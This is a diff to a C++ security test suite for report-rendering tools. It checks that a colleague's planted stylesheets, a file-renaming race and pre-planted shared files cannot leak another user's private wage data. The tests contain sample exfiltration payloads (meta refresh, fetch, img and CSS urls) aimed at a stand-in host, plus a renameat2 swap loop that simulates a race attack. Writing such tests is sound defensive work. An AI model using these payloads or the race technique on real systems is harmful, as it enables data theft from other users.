@@ -1,5 +1,6 @@
 // A clerk who owns files among those of others tries to act with their rights. Each test does what he would
 // do.
+#include <fcntl.h>
 #include <linux/keyctl.h>
 #include <sys/syscall.h>
 #include <unistd.h>
@@ -7,6 +8,7 @@
 #include <csignal>
 #include <functional>
 #include <memory>
+#include <thread>
 
 #include "lib/file_contents.h"
 #include "tests/month/firm.h"
@@ -325,13 +327,20 @@ TEST_F(rights, a_colleagues_stylesheet_runs_loads_and_sends_nothing_in_a_page) {
 <xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform"><xsl:template match="/">
 <html><head><meta http-equiv="refresh" content="0;url=http://ann/{.}"/></head>
 <body onload="fetch('http://ann/' + document.body.innerText)"><script>fetch('http://ann/{.}')</script>
-<img src="http://ann/{.}"/><xsl:apply-templates/></body></html></xsl:template></xsl:stylesheet>
+<img src="http://ann/{.}"/>Her page: <xsl:value-of select="normalize-space(.)"/></body></html></xsl:template></xsl:stylesheet>
 END)sh");
-    const std::string draw = R"(umask 077; mkdir ~/pay; REPORTDIR=~/pay zorspl -b 0 pay
-        xsltpage -Q -IN ~/pay/*.xml -OUT ~/page 2>&1; cat ~/page; rm -r ~/pay)";
+    const std::string draw = R"(umask 077; rm -f reports/*; zorspl -b 0 pay
+        xsltpage -Q -IN reports/*.xml -OUT ~/page 2>&1; cat ~/page)";
     const std::string page = site().as("carl", draw);
+    EXPECT_HOLDS(page, "Her page: ");
     EXPECT_HOLDS(page, "carl earns 4711");
     EXPECT_EQ(page.find("ann"), page.npos) << page;
+    // She can't change one in a closed folder, so it is drawn as if hers weren't there.
+    const std::string closed = site().as("carl", R"(umask 077; mkdir ~/pay; REPORTDIR=~/pay zorspl -b 0 pay
+        xsltpage -Q -IN ~/pay/*.xml -OUT ~/page 2>&1; cat ~/page; rm -r ~/pay)");
+    EXPECT_HOLDS(closed, "carl earns 4711");
+    EXPECT_HOLDS(closed, "custom_xsl/Pay.xsl' is not used");
+    EXPECT_EQ(closed.find("Her page"), closed.npos) << closed;
     site().as("ann", R"(rm custom_xsl/*; mkdir custom_css
         echo 'text { color: red; background: url(http://ann/) }' > custom_css/Pay.css)");
     EXPECT_HOLDS(site().as("carl", draw), "color: red; background: url http://ann/)");
@@ -343,6 +352,35 @@ END)sh");
     EXPECT_HOLDS(drawn, "onclick=\"ToggleView(document.getElementById('S' + this.id.substring(1)), this)\"");
     EXPECT_HOLDS(drawn, "function ToggleView (row_id, image_id)");
     site().run("rm -r custom_xsl custom_css reports/*");
+}
+
+// Ann gives carl's private file the name of hers and takes it back, all the time that he makes pages.
+TEST_F(rights, a_private_file_gets_into_no_page_by_the_name_of_another) {
+    site().as("ann", R"sh(umask 002; cd reports; cat > prices.xsl << END
+<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform"><xsl:template match="/">
+<p><xsl:value-of select="."/><xsl:value-of select="document('more.xml')"/></p></xsl:template></xsl:stylesheet>
+END
+        for name in prices more; do
+            echo '<?xml-stylesheet type="text/xsl" href="prices.xsl"?><a>Prices</a>' > $name.xml
+        done
+        touch $(seq 500))sh");
+    site().as("carl", R"(umask 077
+        echo '<?xml-stylesheet type="text/xsl" href="prices.xsl"?><a>carl earns 4711</a>' > reports/wages.xml)");
+    const std::string folder = site().directory / "reports/";
+    for (const std::string name : {"more.xml", "prices.xml"}) {
+        std::jthread ann([&](const std::stop_token& end) {
+            while (!end.stop_requested())
+                renameat2(AT_FDCWD, (folder + name).c_str(), AT_FDCWD, (folder + "wages.xml").c_str(),
+                          RENAME_EXCHANGE);
+        });
+        site().as("carl", R"(umask 007; for number in $(seq 10); do
+            xsltpage -Q -IN reports/prices.xml -OUT page$number 2> /dev/null; done; true)");
+        ann.request_stop();
+        ann.join();
+        const std::string pages = site().as("ann", "cat page*; rm -f page*");
+        EXPECT_EQ(pages.find("4711"), pages.npos) << name;
+    }
+    site().run("rm -r reports/*");
 }
 
 // One that shuts her out may be the last of many.
@@ -926,7 +964,20 @@ for place in "shared", "shared/reports": os.setxattr(place, "system.posix_acl_de
             "zorcopy -b -x notes"; do eval "$make" > ~/out 2>&1 || cat ~/out; done
         rm notes.dat notes.idx notes.lok; grep -lr earns . | wc -l)";
     EXPECT_EQ(site().as("carl", makes_all), "5\n");
-    EXPECT_EQ(site().as("bob", "grep -lrs earns shared; true"), "");
+    const std::string look = "grep -lrs earns shared; true";
+    EXPECT_EQ(site().as("bob", look), "");
+
+    // Nor where a colleague has put files that are open to him in the places of these.
+    const std::string anew = "(umask 077; zorspl -b 0 wages); ";
+    site().run("rm -r shared; install -d -o carl -g books -m 2770 shared shared/reports");
+    EXPECT_EQ(site().as("carl", anew + makes_all), "5\n");
+    site().as("carl", R"(rm shared/changes
+        find shared -type f | while read -r file; do echo Prices > $file; chmod 660 $file; done)");
+    site().as("ann", "touch shared/changes; chmod 666 shared/changes");
+    const std::string told = site().as("carl", anew + makes_all);
+    EXPECT_HOLDS(told, "Can't open audit log file");
+    EXPECT_HOLDS(told, "\n4\n");
+    EXPECT_EQ(site().as("bob", look), "");
     site().run("rm -r shared ../programs/own*");
 }
 
